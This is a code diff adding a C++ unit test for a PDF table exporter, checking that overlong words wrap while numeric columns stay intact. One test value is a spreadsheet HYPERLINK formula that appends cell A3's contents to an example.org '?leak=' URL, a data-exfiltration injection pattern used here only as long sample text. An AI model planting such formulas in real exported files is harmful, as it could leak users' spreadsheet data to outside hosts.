@@ -159,6 +159,20 @@ TEST_F(PdfWriting, TablePdfCellsWrapWithinTheirColumns) {
         << "the second line of a row stays in its row";
 }
 
+// A word wider than the page (a link, a reference) breaks; the columns beside it keep the
+// width of their own words, so an amount is never broken into single characters.
+TEST_F(PdfWriting, TablePdfBreaksOnlyTheWordsTooWideForTheirShare) {
+    const QString link = QStringLiteral("=HYPERLINK(\"http://example.org/?leak=\"&A3;\"Details\")");
+    const TableData table{QStringLiteral("Entwurf"),
+                          {"Name", "Wert", "Link"},
+                          {{QStringLiteral("lang") + QString(120, u'x'), QStringLiteral("-1.234,56"), link},
+                           {QStringLiteral("kurz"), QStringLiteral("-12,50"), QStringLiteral("-Kosten")}}};
+    const QString text = opened(Exporter::tablePDF(table)).text();
+    for (const char* whole : {"Wert", "-1.234,56", "-12,50", "-Kosten"})
+        EXPECT_TRUE(text.contains(QString::fromUtf8(whole))) << whole;
+    EXPECT_EQ(text.count(u'x'), 120 + 1) << "the long word and the link's example.org are there in full";
+}
+
 TEST_F(PdfWriting, FooterFollowsTheInterfaceLanguage) {
     UiLanguage swedish{Lang::sv};
     EXPECT_TRUE(opened(Exporter::pdf(std::nullopt, QStringLiteral("Hej"), std::nullopt))
